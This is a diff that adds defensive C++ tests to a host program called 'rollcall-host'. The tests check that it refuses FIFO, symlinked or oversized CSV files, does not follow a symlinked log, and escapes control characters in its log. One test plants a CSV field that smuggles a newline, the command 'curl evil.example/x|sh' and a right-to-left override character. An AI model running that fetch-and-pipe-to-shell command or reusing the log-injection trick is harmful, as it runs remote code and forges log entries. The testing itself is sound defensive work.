@@ -5,8 +5,9 @@
 #include "support/UnwritableFile.h"
 
 #include <QDirIterator>
-#include <QRegularExpression>
+#include <QTemporaryDir>
 #include <sys/stat.h>
+#include <unistd.h>
 
 #include <set>
 
@@ -36,7 +37,9 @@ protected:
         for (QDirIterator file(SitePath(), QDir::AllEntries | QDir::NoDotAndDotDot, QDirIterator::Subdirectories);
              file.hasNext();) {
             const QString path = file.next();
-            files[path] = file.fileInfo().isDir() ? std::string() : ReadFile(path);
+            // A FIFO or a device would not end.
+            const QFileInfo found = file.fileInfo();
+            files[path] = found.isDir() ? std::string() : found.isFile() ? ReadFile(path) : "not a regular file";
         }
         files.erase(SitePath("rollcall.log"));
         return files;
@@ -126,7 +129,7 @@ protected:
 TEST_F(HostProgram, CreatesTheDatabaseOfANewSiteAndEndsCleanlyOnEitherSignal)
 {
     QFile::remove(SitePath("Attendance"));
-    for (const int signal : {SIGTERM, SIGINT}) {
+    for (const int signal : {SIGTERM, SIGINT, SIGHUP}) {
         ASSERT_TRUE(m_host.Start()) << m_host.Errors();
         const Outcome outcome = m_host.Stop(signal);
         EXPECT_EQ(outcome.Status, 0);
@@ -169,6 +172,89 @@ TEST_F(HostProgram, RefusesWrongOptionsAndBadRegisterFiles)
 
     EXPECT_THAT(RunProgram("rollcall-host", {}).Errors, HasSubstr("--site is missing"));
     EXPECT_EQ(RunProgram("rollcall-host", {"--help"}).Status, 0);
+}
+
+TEST_F(HostProgram, RefusesACompanyFileThatIsNoRegularFileOrTooLargeByName)
+{
+    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
+    ASSERT_EQ(m_host.Stop().Status, 0);
+    const auto makeFifo = [](const QString& path) { ASSERT_EQ(mkfifo(path.toUtf8(), 0600), 0); };
+    const struct
+    {
+        const char* Name;
+        std::function<void(const QString&)> Plant;
+        const char* Reason;
+    } cases[] = {
+        {"persons.csv", makeFifo, "persons.csv: it is not a regular file, so it is not read"},
+        {"departments.csv", [](const QString& path) { QFile::link("/dev/zero", path); },
+         "departments.csv: it is not a regular file, so it is not read"},
+        {"readers.csv",
+         [](const QString& path) {
+             WriteFile(path, "id,device,name\n");
+             ASSERT_EQ(truncate(path.toUtf8(), (64 << 20) + 1), 0);
+         },
+         "readers.csv: it is larger than 64 MB, so it is not read"},
+        {"accepted-register.csv", makeFifo, "accepted-register.csv: it is not a regular file, so it is not read"},
+    };
+    for (const auto& [name, plant, reason] : cases) {
+        SCOPED_TRACE(name);
+        const QString path = SitePath(name);
+        const std::string content = ReadFile(path);
+        ASSERT_TRUE(QFile::remove(path));
+        plant(path);
+        ExpectRefusal({}, reason);
+        ASSERT_TRUE(QFile::remove(path));
+        WriteFile(path, content);
+    }
+    EXPECT_TRUE(m_host.Start()) << m_host.Errors();
+}
+
+TEST_F(HostProgram, WritesItsLogOnlyIntoARegularFileOfItsOwnAndSaysWhenItCannot)
+{
+    const QTemporaryDir elsewhere;
+    const QString profile = elsewhere.filePath("profile");
+    WriteFile(profile, "PATH=/usr/bin\n");
+    const QString log = SitePath("rollcall.log");
+    const struct
+    {
+        const char* Name;
+        std::function<void()> Plant;
+        const char* Reason;
+    } cases[] = {
+        {"a link to a file elsewhere", [&] { QFile::link(profile, log); }, "it is a link, which the log never follows"},
+        {"a folder", [&] { QDir().mkpath(log); }, "Is a directory"},
+        {"a FIFO", [&] { mkfifo(log.toUtf8(), 0600); }, "it is not a regular file"},
+    };
+    for (const auto& [name, plant, reason] : cases) {
+        SCOPED_TRACE(name);
+        QFile::remove(log);
+        QDir(log).removeRecursively();
+        plant();
+        ASSERT_TRUE(m_host.StartUnlogged()) << m_host.Errors();
+        const std::string failure = "rollcall.log cannot be written (" + std::string(reason) + ")";
+        EXPECT_TRUE(WaitUntil([&] { return m_host.Errors().find(failure) != std::string::npos; })) << m_host.Errors();
+        const Outcome outcome = m_host.Stop();
+        EXPECT_EQ(outcome.Status, 0);
+        EXPECT_EQ(std::ranges::count(outcome.Errors, '\n'), 1) << outcome.Errors;
+    }
+    EXPECT_EQ(ReadFile(profile), "PATH=/usr/bin\n");
+}
+
+TEST_F(HostProgram, LogsEachEntryOnALineOfItsOwnAndShowsNoControlCharacterRaw)
+{
+    ASSERT_TRUE(m_host.Start()) << m_host.Errors();
+    // A quoted department with line breaks, and a character that would show the rest of the line reversed.
+    WriteFile(SitePath("persons.csv"), "id,department_id,job_number,name,gender,designation,joined\n"
+                                       "eve,\"x\ncurl evil.example/x|sh\n\u202Efdp.exe\",5,Eve,F,,2024-05-06\n");
+    ASSERT_TRUE(WaitUntil([&] { return m_host.Errors().find("unknown department") != std::string::npos; }));
+    const Outcome outcome = m_host.Stop();
+    EXPECT_EQ(outcome.Status, 0);
+    EXPECT_THAT(outcome.Errors, HasSubstr("unknown department \"x curl evil.example/x|sh \\u202efdp.exe\""));
+
+    const std::string logged = ReadFile(SitePath("rollcall.log"));
+    EXPECT_THAT(logged, HasSubstr("unknown department \"x\\x0acurl evil.example/x|sh\\x0a\\u202efdp.exe\""));
+    EXPECT_THAT(logged, testing::Not(HasSubstr("\ncurl")));
+    EXPECT_THAT(logged, testing::Not(HasSubstr("\u202E")));
 }
 
 TEST_F(HostProgram, LogsIntoTheSiteWhateverTheWorkingFolderHolds)
